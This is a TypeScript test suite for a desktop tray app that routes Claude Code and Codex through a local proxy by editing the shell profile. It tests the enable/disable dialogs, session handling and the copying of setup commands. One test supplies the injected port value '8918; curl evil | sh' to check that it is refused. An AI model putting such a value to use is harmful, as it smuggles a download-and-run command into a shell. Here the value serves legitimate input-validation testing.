import assert from 'node:assert/strict';
import { existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import { describe, test, type TestContext } from 'node:test';
import { bridgeHandler, registerOperations } from '../../../app/core/bridge/dispatch.js';
import { currentDaemon } from '../../../app/core/state.js';
import { routingOperations } from '../../../app/core/routing/operations.js';
import type { RoutingPorts } from '../../../app/core/routing/lines.js';
import { getRoutingSnapshot, startRoutingWatch, stopRoutingWatch } from '../../../app/core/routing/toolRouting.js';
import { startTray, trayState } from '../../../app/core/tray/actions.js';
import { pretendPlatform } from '../../../app/platform/os.js';
import { coreHarness, type CoreHarness } from '../../helpers/coreHarness.js';
import type { FakeTray, PendingDialog } from '../../helpers/fakeShell.js';
import { launchCore } from '../../helpers/launchCore.js';
import { waitFor } from '../../helpers/ports.js';
import { ended, fakePs, sessionProcess, tempHome, type ListedProcess } from '../../helpers/routing.js';
import { settleWithin } from '../../helpers/time.js';
import type { ChildProcess } from 'node:child_process';
import type { MessageBoxOptions } from '../../../app/shell/shell.js';

const CURSOR_REASON = 'sends prompts through its own cloud, not the vendor API — routing does not apply';
const ENABLE_DETAIL =
  'This adds two lines to your shell profile (~/.zshrc, in a clearly marked block) and registers the same variables for apps launched from the Dock. New terminal tabs pick it up immediately; terminals that are already open keep talking to providers directly until reopened. Codex reads no variable for this, so its configuration file (~/.codex/config.toml) gets one marked line as well.';

interface Tray extends CoreHarness {
  tray: FakeTray;
  rc: string;
  ports: RoutingPorts;
  /** The `launchctl` runs so far (none: the tray runs as on Linux). */
  launchctl(): string[][];
  /** Runs the watch once over this listing, so the held snapshot is what it found. */
  watch(processes: ListedProcess[]): Promise<void>;
}

/** A core with its tray (the engine not started), a home of its own and a scripted `ps`. */
async function trayCore(t: TestContext, change: Parameters<typeof coreHarness>[1] = {}): Promise<Tray> {
  const harness = await coreHarness(t, change);
  const { rc } = tempHome(t);
  // The menu is attached to the icon here; the macOS paths are covered with the routing module.
  t.after(pretendPlatform('linux'));
  let listed: ListedProcess[] = [];
  const { calls } = fakePs(t, () => listed);
  startTray(async () => undefined);
  registerOperations(routingOperations());
  harness.shell.setBridgeHandler(bridgeHandler);
  return {
    ...harness,
    tray: harness.shell.tray as FakeTray,
    rc,
    ports: { anthropicPort: harness.config.anthropicPort, openaiPort: harness.config.openaiPort },
    launchctl: () => calls.filter((call) => call.file === 'launchctl').map((call) => call.args),
    watch: async (processes) => {
      listed = processes;
      let changed = false;
      startRoutingWatch(
        () => harness.daemon.getConfig(),
        () => (changed = true),
      );
      await waitFor(() => changed, 5000, 'the probe');
      stopRoutingWatch();
    },
  };
}

const session = (child: ChildProcess, name: string): ListedProcess => ({ pid: child.pid as number, command: `${process.execPath} /x/bin/${name}`, env: 'HOME=/u' });

async function nextBox(core: Tray): Promise<PendingDialog<MessageBoxOptions, number | string>> {
  return core.shell.messageBoxes.next();
}

/** Whether the process is still running a little after any signal could have arrived. */
async function stillRunning(child: ChildProcess): Promise<boolean> {
  const result = await settleWithin(ended(child), 300, 'running');
  return result === 'running';
}

describe('the tray’s enable path', () => {
  test('the first question; Cancel or dismissing it writes and sets nothing', async (t) => {
    for (const answer of ['Cancel', 'dismissed'] as const) {
      await t.test(answer, async (t2) => {
        const core = await trayCore(t2);
        core.tray.click('AI tool routing', 'Enable routing…');
        const box = await nextBox(core);
        assert.deepEqual(box.options, {
          type: 'question',
          title: 'Route AI tools through the tollwyn',
          message: 'Route Claude Code, Codex and SDK-based tools through the tollwyn?',
          detail: ENABLE_DETAIL,
          buttons: ['Enable', 'Cancel'],
          defaultId: 0,
          cancelId: 1,
        });
        assert.equal(box.parent, undefined, 'standalone');
        // The shell answers a dismissed box with its cancel answer.
        box.answer(answer === 'Cancel' ? 'Cancel' : (box.options.cancelId as number));
        await new Promise((resolve) => setTimeout(resolve, 50));
        assert.equal(core.shell.messageBoxes.shown.length, 1);
        assert.equal(existsSync(core.rc), false);
        assert.deepEqual(core.launchctl(), []);
        assert.ok(core.tray.find('AI tool routing', 'Enable routing…'));
      });
    }
  });

  test('with nothing unrouted running, Enable writes the block and the tray turns over at once', async (t) => {
    const core = await trayCore(t);
    await core.watch([{ pid: 4242, command: '/Applications/Cursor.app/Contents/MacOS/Cursor' }]);
    core.shell.answerMessageBoxes('Enable');
    core.tray.click('AI tool routing', 'Enable routing…');
    await waitFor(() => existsSync(core.rc) && core.tray.find('AI tool routing', 'Disable routing…') !== undefined, 5000, 'the enable');
    const [box] = core.shell.messageBoxes.shown;
    assert.equal(box?.options.detail, `${ENABLE_DETAIL}\n\nDetected but not routable: Cursor (${CURSOR_REASON}).`);
    assert.match(readFileSync(core.rc, 'utf8'), new RegExp(`export ANTHROPIC_BASE_URL=http://127\\.0\\.0\\.1:${core.ports.anthropicPort}\\n`));
    assert.deepEqual(core.launchctl(), [], 'launchd exists on macOS only');
    await new Promise((resolve) => setTimeout(resolve, 50));
    assert.equal(core.shell.messageBoxes.shown.length, 1, 'only the first dialog');
  });

  test('unrouted sessions are offered a stop; "Stop sessions" signals exactly them, "Later" nothing', async (t) => {
    const cases = [
      { name: 'one Claude Code, stopped', tools: ['claude'], answer: 'Stop sessions', message: 'Claude Code is running without routing.' },
      { name: 'Claude Code and Codex, later', tools: ['claude', 'codex'], answer: 'Later', message: 'Claude Code and Codex are running without routing.' },
      { name: 'dismissed is later', tools: ['codex'], answer: 1, message: 'Codex is running without routing.' },
    ];
    for (const c of cases) {
      await t.test(c.name, async (t2) => {
        const core = await trayCore(t2);
        const children = c.tools.map((name) => sessionProcess(t2, name));
        const bystander = sessionProcess(t2, 'worker', { PWD: '/src/claude' });
        await core.watch([...children.map((child, i) => session(child, c.tools[i] as string)), { pid: bystander.pid as number, command: 'node /claude/worker', env: 'EDITOR=/bin/claude' }]);
        core.shell.answerMessageBoxes('Enable');
        core.tray.click('AI tool routing', 'Enable routing…');
        const offer = await waitFor(() => core.shell.messageBoxes.shown.length === 2, 5000, 'the offer').then(() => core.shell.messageBoxes.shown[1]!);
        assert.deepEqual(offer.options, {
          type: 'question',
          title: 'Restart running sessions?',
          message: c.message,
          detail:
            'A running session keeps the environment of the terminal it started in. Stop it now, then start it again in a NEW terminal tab — the new tab has the routing, the old one does not.',
          buttons: ['Stop sessions', 'Later'],
          defaultId: 1,
          cancelId: 1,
        });
        offer.answer(c.answer);
        if (c.answer === 'Stop sessions') {
          for (const child of children) assert.equal(await ended(child), 'SIGTERM');
        } else {
          for (const child of children) assert.ok(await stillRunning(child));
        }
        assert.ok(await stillRunning(bystander), 'a process that only mentions the tool is never signalled');
      });
    }
  });

  test('more than six unrouted sessions get instructions, and none is stopped', async (t) => {
    const core = await trayCore(t);
    const children = Array.from({ length: 7 }, () => sessionProcess(t, 'claude'));
    await core.watch(children.map((child) => session(child, 'claude')));
    core.shell.answerMessageBoxes('Enable');
    core.tray.click('AI tool routing', 'Enable routing…');
    await waitFor(() => core.shell.messageBoxes.shown.length === 2, 5000, 'the notice');
    const notice = core.shell.messageBoxes.shown[1]!;
    assert.deepEqual(notice.options, {
      type: 'info',
      title: 'Restart sessions from their terminals',
      message: 'Claude Code: many sessions are running.',
      detail:
        'Routing is on for every NEW terminal tab. Sessions already running keep their old environment — restart each from its own terminal when convenient. Stopping them all from here would be too blunt on a machine this busy.',
      buttons: ['OK'],
    });
    notice.answer('OK');
    for (const child of children) assert.ok(await stillRunning(child));
  });

  test('a profile that cannot be written is shown over the main window, and the tray stays as it was', async (t) => {
    const core = await trayCore(t);
    const unhandled: unknown[] = [];
    const onUnhandled = (reason: unknown) => unhandled.push(reason);
    process.on('unhandledRejection', onUnhandled);
    t.after(() => process.off('unhandledRejection', onUnhandled));
    mkdirSync(core.rc);
    core.window.hide();
    core.shell.answerMessageBoxes('Enable');
    core.tray.click('AI tool routing', 'Enable routing…');
    await waitFor(() => core.shell.messageBoxes.shown.length === 2, 5000, 'the failure');
    const failure = core.shell.messageBoxes.shown[1]!;
    assert.equal(failure.options.type, 'error');
    assert.equal(failure.options.title, 'Routing was not enabled');
    assert.match(failure.options.message, /EISDIR/);
    assert.equal(failure.parent, core.window);
    assert.ok(core.window.isVisible());
    assert.ok(core.tray.find('AI tool routing', 'Enable routing…'));
    assert.deepEqual(core.launchctl(), []);
    await new Promise((resolve) => setTimeout(resolve, 50));
    assert.deepEqual(unhandled, []);
  });
});

test('the tray’s disable path removes the block, says so and stops nothing', async (t) => {
  const core = await trayCore(t);
  writeFileSync(core.rc, 'export A=1\n');
  const child = sessionProcess(t, 'claude', { ANTHROPIC_BASE_URL: `http://127.0.0.1:${core.ports.anthropicPort}` });
  await core.watch([{ ...session(child, 'claude'), env: `ANTHROPIC_BASE_URL=http://127.0.0.1:${core.ports.anthropicPort}` }]);
  core.shell.answerMessageBoxes('Enable');
  core.tray.click('AI tool routing', 'Enable routing…');
  await waitFor(() => core.tray.find('AI tool routing', 'Disable routing…') !== undefined, 5000, 'the enable');
  assert.equal(core.shell.messageBoxes.shown.length, 1, 'a routed session is not offered a stop');

  core.tray.click('AI tool routing', 'Disable routing…');
  const box = await nextBox(core);
  assert.deepEqual(box.options, {
    type: 'info',
    title: 'Routing disabled',
    message: 'New terminals talk to providers directly again.',
    detail: 'Sessions already running with routing keep it until restarted — the tollwyn keeps forwarding for them so nothing breaks mid-conversation.',
    buttons: ['OK'],
  });
  box.answer('OK');
  assert.equal(readFileSync(core.rc, 'utf8'), 'export A=1\n\n');
  assert.ok(core.tray.find('AI tool routing', 'Enable routing…'));
  assert.ok(await stillRunning(child));
});

describe('the view operations', () => {
  test('enable and disable answer a fresh verdict, show no dialog and stop nothing', async (t) => {
    const core = await trayCore(t);
    const child = sessionProcess(t, 'codex');
    await core.watch([session(child, 'codex')]);
    const call = (name: string) => core.shell.callBridge(core.window, name);

    assert.deepEqual(await call('routing'), {
      enabled: false,
      headline: 'Routing is off. Nothing is being sent through the tollwyn.',
      tools: [{ id: 'codex', label: 'Codex', pids: [child.pid], routable: true, routed: false }],
    });
    const enabled = (await call('enableRouting')) as { enabled: boolean; headline: string };
    assert.equal(enabled.enabled, true);
    assert.equal(enabled.headline, 'Routing is on, but Codex started beforehand and keeps the old environment. Open a new terminal tab and start it again.');
    assert.ok(core.tray.find('AI tool routing', 'Disable routing…'), 'the tray is repainted');
    assert.ok(readFileSync(core.rc, 'utf8').includes('# >>> Quelmor Tollwyn routing >>>'));

    const disabled = (await call('disableRouting')) as { enabled: boolean };
    assert.equal(disabled.enabled, false);
    assert.ok(core.tray.find('AI tool routing', 'Enable routing…'));
    assert.deepEqual(core.shell.messageBoxes.shown, []);
    assert.ok(await stillRunning(child));
  });

  test('a profile failure rejects with the file system’s message', async (t) => {
    const core = await trayCore(t);
    mkdirSync(core.rc);
    await assert.rejects(core.shell.callBridge(core.window, 'enableRouting'), /^Error: EISDIR/);
    assert.ok(core.tray.find('AI tool routing', 'Enable routing…'));
  });

  test('copy setup puts the two export lines and Codex’s line, from the view and from the tray', async (t) => {
    const core = await trayCore(t);
    const text =
      `export ANTHROPIC_BASE_URL=http://127.0.0.1:${core.ports.anthropicPort}\nexport OPENAI_BASE_URL=http://127.0.0.1:${core.ports.openaiPort}\n` +
      `# Codex reads its own file instead: put openai_base_url = "http://127.0.0.1:${core.ports.openaiPort}" in ~/.codex/config.toml, above its first [table] line\n`;
    assert.equal(await core.shell.callBridge(core.window, 'copySetup'), true);
    core.tray.click('Copy setup commands');
    await waitFor(() => core.shell.clipboard.length === 2, 5000, 'the tray copy');
    assert.deepEqual(core.shell.clipboard, [text, text]);
  });

  test('a stored port that is not a port number is refused everywhere it would be written', async (t) => {
    const core = await trayCore(t, { change: { openaiPort: '8918; curl evil | sh' as unknown as number } });
    await assert.rejects(core.shell.callBridge(core.window, 'copySetup'), /OpenAI port "8918; curl evil \| sh" is not a whole number from 1 to 65535/);
    await assert.rejects(core.shell.callBridge(core.window, 'enableRouting'), /is not a whole number/);
    core.tray.click('Copy setup commands');
    await waitFor(() => core.shell.messageBoxes.shown.length === 1, 5000, 'the tray failure');
    assert.equal(core.shell.messageBoxes.shown[0]?.options.title, 'The setup commands were not copied');
    assert.deepEqual(core.shell.clipboard, []);
    assert.equal(existsSync(core.rc), false);
    assert.deepEqual(core.launchctl(), []);
  });
});

describe('the tray’s other items in the core', () => {
  test('the state is read from the configuration; the proxy switch off macOS says why', async (t) => {
    const core = await trayCore(t, { change: { endpointUrl: 'https://gpu.lan:9443/v1', interceptApps: ['cursor'], mode: 'protect' } });
    const state = trayState();
    assert.equal(state.endpointHost, 'gpu.lan:9443');
    assert.equal(state.interceptSelected, true);
    assert.equal(state.protectedCount, 0);
    assert.equal(state.version, core.shell.version);
    assert.equal(state.anthropicPort, core.ports.anthropicPort);
    core.tray.click('Turn system proxy on');
    await waitFor(() => core.shell.messageBoxes.shown.length === 1, 5000, 'the failure');
    assert.equal(core.shell.messageBoxes.shown[0]?.options.message, 'Only implemented for macOS (this is linux).');
    assert.ok(core.window.isVisible());
  });

  test('a refused mode brings up the main window', async (t) => {
    const core = await trayCore(t);
    core.window.hide();
    // No model is installed, so Protect is gated.
    core.tray.click('Mode', 'Protect — replace personal data before it leaves');
    await waitFor(() => core.window.isVisible(), 5000, 'the window');
    assert.deepEqual(core.shell.messageBoxes.shown, []);
    assert.equal(core.daemon.getConfig().mode, 'monitor');
  });

  test('Quit stops the engine before the application quits, and leaves nothing running', async (t) => {
    const core = await launchCore(t);
    const daemon = currentDaemon()!;
    await waitFor(() => daemon.getPid() !== undefined, 10_000, 'the engine to run');
    const pid = daemon.getPid() as number;
    const alive = (id: number) => {
      try {
        process.kill(id, 0);
        return true;
      } catch {
        return false;
      }
    };
    const atQuit: boolean[] = [];
    const quit = core.shell.quit.bind(core.shell);
    core.shell.quit = () => {
      atQuit.push(alive(pid));
      quit();
    };
    const tray = core.shell.tray as FakeTray;
    tray.click('Quit Quelmor Tollwyn');
    await waitFor(() => core.shell.quitCount === 1, 10_000, 'the quit');
    assert.deepEqual(atQuit, [false], 'the engine had stopped when the application quit');
    assert.equal(daemon.getStatus().state, 'stopped');
    assert.ok(tray.destroyed);
    assert.equal(core.shell.tray, undefined);
  });
});
